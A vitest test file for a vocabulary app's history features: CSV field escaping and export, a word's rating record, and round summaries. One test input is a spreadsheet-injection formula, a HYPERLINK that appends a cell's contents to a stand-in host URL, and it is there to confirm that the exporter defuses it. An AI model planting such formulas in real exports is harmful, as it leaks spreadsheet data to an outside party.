/*
 * Checks what is built from a plain list of history events: the CSV text and its export, the
 * record of one word, and the summary of one round. The events come straight from `rated` and
 * `round` with no store behind them, so a word's key is whatever the call passes, or 0 for a
 * rating that names none. The lists run from oldest to newest, and the expected results depend on
 * that order, as when a round's ratings end at the next round.
 */
import { describe, expect, it } from 'vitest';
import { ScriptedFileChooser } from '../platform/file_chooser_double';
import { DataService } from '../services/data_service';
import { csvField, historyCsvText } from './history_csv';
import { rated, round } from './history_test_events';
import { roundSummary } from './round_summary';
import { wordHistory } from './word_history';

describe('the history as CSV', () => {
  // Two rules meet here. A comma, a double quote, a line feed or a carriage return puts the field
  // in quotes, with inner quotes doubled. A first character of =, +, -, @, tab or carriage return
  // gets the apostrophe, which goes inside the quotes when both rules apply, as for '\r=1'. Spaces
  // at either end call for neither.
  it.each([
    ['gloss', 'gloss'],
    ['line up', 'line up'],
    [' padded ', ' padded '],
    ['a, b', '"a, b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rlf', '"cr\rlf"'],
    ['"', '""""'],
    ['日本語', '日本語'],
    // What a spreadsheet would run as a formula gets a leading apostrophe, and only that.
    ['=1+1', "'=1+1"],
    [
      '=HYPERLINK("http://example.invalid/?x="&A2,"Click me")',
      `"'=HYPERLINK(""http://example.invalid/?x=""&A2,""Click me"")"`,
    ],
    ['+1', "'+1"],
    ['-1+1', "'-1+1"],
    ['-0.2', "'-0.2"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    ['a=1', 'a=1'],
    ['e-mail', 'e-mail'],
    [' =1', ' =1'],
    ["'quoted'", "'quoted'"],
    ['', ''],
  ])('writes the text %j as %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });

  // The guard goes by type: the number -0.2 stays bare, while the text '-0.2' in the table above
  // gets an apostrophe. Negative zero loses its sign, as it does in JavaScript's own conversion to
  // text.
  it.each([
    [-0.2, '-0.2'],
    [0.5499999999999999, '0.5499999999999999'],
    [1e-7, '1e-7'],
    [-0, '0'],
  ])('writes the number %d as it is, %j', (number, field) => {
    expect(csvField(number)).toBe(field);
  });

  it('guards the words of a rating row, not its numbers', () => {
    const events = [rated('2026-03-08T04:31:00Z', '=1+1', -0.2, 0, 'Poor')];
    expect(historyCsvText(events).split('\r\n')[1]).toBe(
      "2026-03-08T04:31:00.000Z,rating,'=1+1,0,Poor,-0.2,0,,",
    );
  });

  it('writes a header row and one line per event, with UTC times in ISO 8601', () => {
    const events = [
      round('2026-03-08T04:30:00.250Z', 0, 1),
      rated('2026-03-08T04:31:00Z', 'say "hi", then', 0.6, 0.5499999999999999, 'Weak'),
    ];
    // Both kinds of event fill the same nine columns and leave empty those they have no value for:
    // the round gives 10 bullets and 2 words hit. The last, empty item shows that the text ends
    // with a line break.
    expect(historyCsvText(events).split('\r\n')).toEqual([
      'time,event,word,word_key,rating,mastery_before,mastery_after,bullets,words_hit',
      '2026-03-08T04:30:00.250Z,round,,,,,,10,2',
      '2026-03-08T04:31:00.000Z,rating,"say ""hi"", then",0,Weak,0.6,0.5499999999999999,,',
      '',
    ]);
  });

  it('offers UTF-8 bytes as ringlex_history_{milliseconds}.csv through the file chooser', async () => {
    const chooser = new ScriptedFileChooser();
    // The clock is passed in, so the milliseconds in the file name are fixed.
    const path = await DataService.exportHistoryToCsv(
      [rated('2026-03-08T04:31:00Z', 'naïve', 0.5, 0.6)],
      chooser,
      () => new Date(1_772_944_260_000),
    );
    expect(path).toBe('ringlex_history_1772944260000.csv');
    const [request] = chooser.saveRequests;
    expect(request.allowedExtensions).toEqual(['csv']);
    expect(chooser.savedText).toContain(',naïve,');
    // In UTF-8 the ï takes two bytes, so an export in a single-byte encoding would fail here.
    expect(Buffer.from(request.bytes).includes(Buffer.from('naïve', 'utf8'))).toBe(true);
  });

  it('passes a failed save on to the caller instead of swallowing it', async () => {
    const chooser = new ScriptedFileChooser();
    chooser.saveAnswer = new Error('disk full');
    await expect(DataService.exportHistoryToCsv([], chooser)).rejects.toThrow('disk full');
  });
});

describe("a word's own record", () => {
  // gloss is stored under key 3, then deleted and added again under key 7 (as an undo does).
  const events = [
    round('2026-03-01T10:00Z', 3, 4),
    rated('2026-03-01T10:01Z', 'gloss', 0.1, 0.2, 'Great', 3),
    round('2026-03-02T10:00Z', 3), // hit, left unrated
    round('2026-03-03T10:00Z', 7, 5),
    rated('2026-03-03T10:01Z', 'gloss', 0.2, 0.15, 'Weak', 7),
    rated('2026-03-03T10:02Z', 'glossy', 0.5, 0.6, 'Good', 5),
    round('2026-03-04T10:00Z', 9), // hit under the key it has now, not rated yet
  ];

  it('counts its hits under every key it has had, its ratings by its text, lists the last ratings newest first, and its mastery over time', () => {
    // Keys 3 and 7 can be learned only from the ratings of gloss, and 9 only from the argument.
    // Rounds with 3, 3, 7 and 9 make four hits. The rating of glossy must not count, so texts are
    // compared whole.
    const history = wordHistory(events, 'gloss', 9);
    expect([history.hits, history.ratings, history.firstRatedAt]).toEqual([4, 2, events[1].at]);
    expect(history.lastRatings.map((r) => [r.rating, r.masteryBefore, r.masteryAfter])).toEqual([
      ['Weak', 0.2, 0.15],
      ['Great', 0.1, 0.2],
    ]);
    // The series opens with the mastery before the first rating, 0.1, and then takes the value
    // after each one, so two ratings give three points.
    expect(history.masteryOverTime.map((p) => p.mastery)).toEqual([0.1, 0.2, 0.15]);
  });

  it('is empty for a word never reviewed', () => {
    expect(wordHistory(events, 'vertex', 11)).toMatchObject({
      hits: 0,
      ratings: 0,
      firstRatedAt: null,
    });
    expect(wordHistory(events, 'vertex', 11).masteryOverTime).toEqual([]);
  });
});

describe('the summary of a round', () => {
  const first = round('2026-03-01T10:00Z', 0, 1, 2);
  const second = round('2026-03-01T10:05Z', 0);
  const events = [
    first,
    rated('2026-03-01T10:01Z', 'gloss', 0.1, 0.2, 'Great'),
    rated('2026-03-01T10:02Z', 'crude', 0.5, 0.4, 'Poor'),
    rated('2026-03-01T10:03Z', 'vertex', 0.5, 0.55, 'Good'),
    second,
    rated('2026-03-01T10:06Z', 'gloss', 0.2, 0.25, 'Good'),
  ];

  it('reads the hits, the ratings by kind and each word before and after, up to the next round', () => {
    // The ratings all carry key 0, so they belong to the round by their place in the list, not by
    // the keys it hit. The rating at 10:06 comes after `second` and is left out.
    const summary = roundSummary(events, first)!;
    expect(summary.wordsHit).toBe(3);
    expect(summary.ratingsByKind).toEqual({ Poor: 1, Weak: 0, Good: 1, Great: 1 });
    expect(summary.rated.map((r) => [r.word, r.masteryBefore, r.masteryAfter])).toEqual([
      ['gloss', 0.1, 0.2],
      ['crude', 0.5, 0.4],
      ['vertex', 0.5, 0.55],
    ]);
    // No round follows this one, so it runs to the end of the list.
    expect(roundSummary(events, second)!.rated.map((r) => r.word)).toEqual(['gloss']);
  });

  it('is null for a round the history does not hold', () => {
    // This round has the same time as `first` but no hits, so an equal time alone must not find a
    // round.
    expect(roundSummary(events, round('2026-03-01T10:00Z'))).toBeNull();
  });
});
